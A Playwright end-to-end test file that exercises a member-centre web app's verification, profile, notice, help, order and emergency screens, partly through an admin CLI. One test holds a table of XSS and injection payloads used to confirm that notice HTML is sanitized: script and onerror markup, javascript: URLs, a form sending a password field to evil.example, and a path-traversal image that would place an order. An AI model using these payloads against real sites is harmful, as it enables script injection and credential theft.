/*
 * Runs member-centre journeys in the browser, some of them together with the admin command-line
 * tool working on the same database. The page submits or displays, the tool approves or sends in
 * its own process, and the page then has to show the effect. signedIn, uploadInto and admin carry
 * the repeated steps. Profile, help, order and emergency screens are covered by page actions, and
 * a direct database read supplies a member's public token where the page needs it in a URL.
 */
import { execFile } from 'node:child_process';
import { mkdtempSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { promisify } from 'node:util';
import type { Page } from '@playwright/test';
import { testPng } from '../server/test/images';
import { openDatabase } from '../server/src/db/database';
import { test, expect, type Service } from './fixtures';
import { expectOneAnswer, openScreen, signInScreen, tab, topDialog } from './helpers';

/**
 * Resolves with the collected output and rejects when the process exits with an error, so a
 * failing admin command fails the test. No shell is involved, so arguments arrive exactly as
 * given.
 */
const run = promisify(execFile);

/** Runs `npm run admin -- …` as its own process on the service's database, while the service runs. */
async function admin(service: Service, ...args: string[]): Promise<string> {
  // The script path is relative, so the tests have to be started from the project root. In env the
  // two overrides stand after the spread, otherwise inherited values would win.
  const { stdout } = await run('npx', ['tsx', 'server/src/admin/main.ts', ...args], {
    // The journeys' own process may run with NODE_ENV=production (the build); the tool reads the development keys.
    env: { ...process.env, NODE_ENV: 'development', DATA_DIR: service.dataDir },
  });
  return stdout;
}

/** The tool starts a TypeScript process of its own; on a busy machine that alone can take many seconds. */
const ADMIN_TIMEOUT = 120_000;

/**
 * Waits for the index route before returning; otherwise the redirect after sign-in could overtake
 * the next openScreen.
 */
async function signedIn(page: Page, phone: string): Promise<void> {
  await signInScreen(page, phone);
  await expect(page).toHaveURL(/#\/index$/);
}

/**
 * Built once while the module loads and shared by both uploads, which is why the same bytes are
 * sent twice.
 */
const PHOTO = {
  name: 'photo.png',
  mimeType: 'image/png',
  buffer: await testPng(64, 48),
};

/**
 * The wait for the file chooser is started before the click and awaited after it. Awaiting it
 * first would hang, and starting it after the click could miss the event. The preview image in the
 * slot marks the upload as finished.
 */
async function uploadInto(page: Page, slot: string): Promise<void> {
  const chooser = page.waitForEvent('filechooser');
  await page.locator(`[data-slot="${slot}"] button`).click();
  await (await chooser).setFiles(PHOTO);
  await expect(page.locator(`[data-slot="${slot}"] img`)).toBeVisible();
}

test('an unverified member submits personal verification, an operator approves it, and the member may publish', async ({
  page,
  service,
}) => {
  test.setTimeout(ADMIN_TIMEOUT);
  await signedIn(page, '13800000003');
  await openScreen(page, 'user_realname');
  await page.getByPlaceholder('填写真实姓名').fill('张晓');
  await page.getByPlaceholder('填写身份证号码').fill('11010519491231002X');
  await uploadInto(page, '0');
  // A second upload in the same second would be an exact replay of the first signed request.
  await page.waitForTimeout(1100);
  await uploadInto(page, '1');
  await page.screenshot({ path: '/tmp/centre-realname.png' });
  await page.locator('[data-panel="personal"] [data-submit]').click();
  // One answer: the one dialog with the reply's message; staying, the screen is drawn afresh.
  await expectOneAnswer(page, '提交成功，请等待审核');
  await topDialog(page).getByRole('button', { name: '取消' }).click();
  await expect(page.locator('[data-panel="personal"] [data-submit]')).toHaveText('审核中');
  // The redrawn form gets the number back masked, with only the last four characters, 002X, left
  // readable.
  await expect(page.getByPlaceholder('填写身份证号码')).toHaveValue('**************002X');

  // Not yet verified: the publish chooser still refuses.
  await tab(page, '发布').click();
  await expect(topDialog(page)).toContainText('您当前还没有通过认证，暂时不能发布信息！');
  await topDialog(page).getByRole('button', { name: '取消' }).click();

  expect(await admin(service, 'verify', 'list')).toContain('13800000003');
  // The tool reports the change of member type, here from 0 to 1, which is what the publish
  // chooser depends on below.
  expect(await admin(service, 'verify', 'approve', '13800000003')).toContain('member type 0 -> 1');

  // Signs in afresh after the approval. The chooser now opens, but offers this member type 临活雇工
  // and not 招聘信息.
  await signedIn(page, '13800000003');
  await tab(page, '发布').click();
  const chooser = topDialog(page);
  await expect(chooser).toContainText('请选择发布类型');
  await expect(chooser).toContainText('临活雇工');
  await expect(chooser).not.toContainText('招聘信息');
  await chooser.getByText('取消').click();

  await tab(page, '我的').click();
  // An array given to toHaveText also fixes the number of matches, so a second badge would fail.
  await expect(page.locator('[data-badge]')).toHaveText(['个人认证']);
  await page.screenshot({ path: '/tmp/centre-my.png' });
});

test('a member edits the personal profile and others see it on member_info', async ({ page, service }) => {
  await signedIn(page, '13800000002');
  await openScreen(page, 'user_upbase');
  // The personal and the company form are separate areas of one screen; everything here is scoped
  // to area 0 so that fields of the other are not hit.
  const form = page.locator('[data-area="0"]');
  await expect(form.locator('[data-field="nick_name"] input')).toHaveValue('李师傅');
  await form.locator('[data-field="nick_name"] input').fill('李队长');
  await form.locator('[data-field="user_introduce"] textarea').fill('十五年秩序维护经验，持证上岗。');
  await page.screenshot({ path: '/tmp/centre-upbase.png' });
  await form.getByRole('button', { name: '确认' }).click();
  // The dialog is looked up inside the form's own area, not with topDialog.
  const saved = form.locator('.van-dialog:visible');
  await expect(saved).toContainText('保存成功');
  await saved.getByRole('button', { name: '确定' }).click();
  // After confirming, the field must hold the new name, not fall back to 李师傅.
  await expect(form.locator('[data-field="nick_name"] input')).toHaveValue('李队长');

  await page.getByRole('tab', { name: '企业资料' }).click();
  await expect(page.locator('[data-area="1"] [data-field="company_name"]')).toBeVisible();
  await page.screenshot({ path: '/tmp/centre-upbase-company.png' });

  // Other members are addressed by public_token, which this test takes straight from the service's
  // database. The connection is closed again before the browser goes on.
  const db = openDatabase(service.dataDir);
  const me = await db
    .selectFrom('members')
    .select('public_token')
    .where('phone', '=', '13800000002')
    .executeTakeFirstOrThrow();
  await db.destroy();
  await signedIn(page, '13800000001');
  // The token is encoded so that no character in it can be read as part of the query syntax.
  await openScreen(page, `member_info?id=${encodeURIComponent(me.public_token)}`);
  await expect(page.getByText('李队长').first()).toBeVisible();
  await expect(page.getByText('十五年秩序维护经验，持证上岗。')).toBeVisible();
});

test('a notice sent with the admin tool arrives unread, reads, and hostile markup in it stays inert', async ({
  page,
  service,
}) => {
  test.setTimeout(ADMIN_TIMEOUT);
  // mkdtempSync adds a random suffix, so parallel or repeated runs do not share a notice file.
  const dir = mkdtempSync(join(tmpdir(), 'quorvel-notice-'));
  const file = join(dir, 'notice.html');
  // The hostile table: each line carries harmless text that must still show.
  writeFileSync(
    file,
    [
      '<p><strong>系统升级通知</strong>：今晚22点起暂停服务。</p>',
      '<script>window.__hacked = "script"</script>',
      '<img src="x" onerror="window.__hacked = \'onerror\'">',
      // Same origin, but outside the files area once the path is resolved: each view would make an order.
      '<img src="files/../api/data/pay/order/?total=1" alt="">',
      '<p><a href="javascript:window.__hacked=\'href\'" id="bad-link">危险链接文字</a></p>',
      '<iframe src="javascript:window.top.__hacked=\'iframe\'"></iframe>',
      '<form action="https://evil.example/"><input name="pwd"><button>表单按钮文字</button></form>',
      '<svg><script>window.__hacked = "svg"</script><text>SVG文字</text></svg>',
      '<p style="background: expression(alert(1)); color: red">样式文字</p>',
      '<ul><li>第一条</li><li>第二条</li></ul>',
      '<p><a href="https://example.com/rules">平台规则</a></p>',
    ].join('\n'),
  );
  // The tool reads the file in its own process, so the file has to be completely written before
  // this call.
  expect(
    await admin(
      service,
      'notice',
      'send',
      '--to',
      '13800000003',
      '--type',
      '1',
      '--title',
      '系统升级',
      '--html-file',
      file,
    ),
  ).toContain('sent notice');

  await signedIn(page, '13800000003');
  await tab(page, '消息').click();
  await expect(page).toHaveURL(/#\/message$/);
  // A locator is evaluated anew at each use, so the same row serves for 未读 now and for 已读 after
  // coming back.
  const row = page.locator('.message__row', { hasText: '系统升级' }).first();
  await expect(row).toContainText('未读');
  await page.screenshot({ path: '/tmp/centre-message.png' });
  await row.click();
  await expect(page).toHaveURL(/#\/message_detail\?message_id=\d+$/);
  const content = page.locator('.message-detail__content');
  // Text inside a removed or stripped element has to survive: 表单按钮文字 stood in a button within a
  // form. Waiting for these texts also makes sure the content is rendered before the single-shot
  // checks below.
  for (const text of ['系统升级通知', '危险链接文字', '表单按钮文字', '样式文字', '第一条', '平台规则']) {
    await expect(content).toContainText(text);
  }
  await page.screenshot({ path: '/tmp/centre-message-detail.png' });
  // Each script payload above would set this property, so undefined means that none had run by
  // now. The cast is needed because Window declares no such member.
  expect(await page.evaluate(() => (window as unknown as { __hacked?: string }).__hacked)).toBeUndefined();
  // No listed element or attribute may remain. The img entry also covers the picture whose path
  // leads out of the files area, since loading it would already send a request.
  expect(await content.locator('script, iframe, form, input, svg, img, [onerror], [style]').count()).toBe(0);
  expect(await content.locator('#bad-link').count()).toBe(0);
  // The javascript: link stays as an anchor without href: its text is readable but it leads
  // nowhere.
  expect(await content.locator('a:not([href])', { hasText: '危险链接文字' }).count()).toBe(1);
  const rules = content.locator('a', { hasText: '平台规则' });
  // An ordinary https link keeps its address and opens in a new tab, so the cleaning does not
  // simply drop every link.
  await expect(rules).toHaveAttribute('href', 'https://example.com/rules');
  await expect(rules).toHaveAttribute('target', '_blank');

  await page.getByRole('button', { name: '返回' }).click();
  await expect(row).toContainText('已读');
});

test('help: the menu, the agreement and a manual page', async ({ page }) => {
  await signedIn(page, '13800000002');
  await tab(page, '我的').click();
  await page.locator('[data-row="帮助中心"]').click();
  await expect(page).toHaveURL(/#\/user_help$/);
  await page.screenshot({ path: '/tmp/centre-help.png' });
  await page.locator('[data-row="用户协议"]').click();
  // toHaveCount waits for the exact number, so a chapter added to or removed from the agreement
  // has to be reflected here.
  await expect(page.locator('[data-chapter]')).toHaveCount(8);
  await expect(page.getByText('八、附则')).toBeVisible();
  await page.screenshot({ path: '/tmp/centre-agreement.png' });
  await page.getByRole('button', { name: '返回' }).click();
  await page.locator('[data-row="关于我们"]').click();
  await expect(page.locator('.help-page__para')).toHaveCount(3);
  await page.screenshot({ path: '/tmp/centre-about.png' });
  await page.getByRole('button', { name: '返回' }).click();
  await page.locator('[data-row="使用手册"]').click();
  await page.locator('[data-page="page_2"]').click();
  await expect(page.locator('[data-step]')).toHaveCount(4);
  await page.screenshot({ path: '/tmp/centre-manual.png' });
  // Back from a manual page leads to the manual's own index, one level below the help menu.
  await page.getByRole('button', { name: '返回' }).click();
  await expect(page).toHaveURL(/#\/manual\/index$/);
});

test('orders by state, and the emergency screen from the hub', async ({ page }) => {
  await signedIn(page, '13800000001');
  await openScreen(page, 'myorder');
  await expect(page.locator('.q-paged-list')).toBeVisible();
  // Either an order row or the list's marker will do, so the test does not depend on the member
  // having orders. first() is needed because several elements may match.
  await expect(page.locator('.myorder__row, .q-paged-list__marker').first()).toBeVisible();
  await page.screenshot({ path: '/tmp/centre-myorder.png' });
  await page.getByRole('tab', { name: '已完成' }).click();
  await expect(page.locator('.myorder__row, .q-paged-list__marker').first()).toBeVisible();

  await tab(page, '我的').click();
  // The emergency screen is reached through its entry in the hub, which tests the link as well as
  // the screen.
  await page.locator('[data-entry="一键报警"]').click();
  await expect(page).toHaveURL(/#\/user_sos$/);
  await expect(page.getByText('遇到危急，请向警方求助')).toBeVisible();
  await page.screenshot({ path: '/tmp/centre-sos.png' });
});
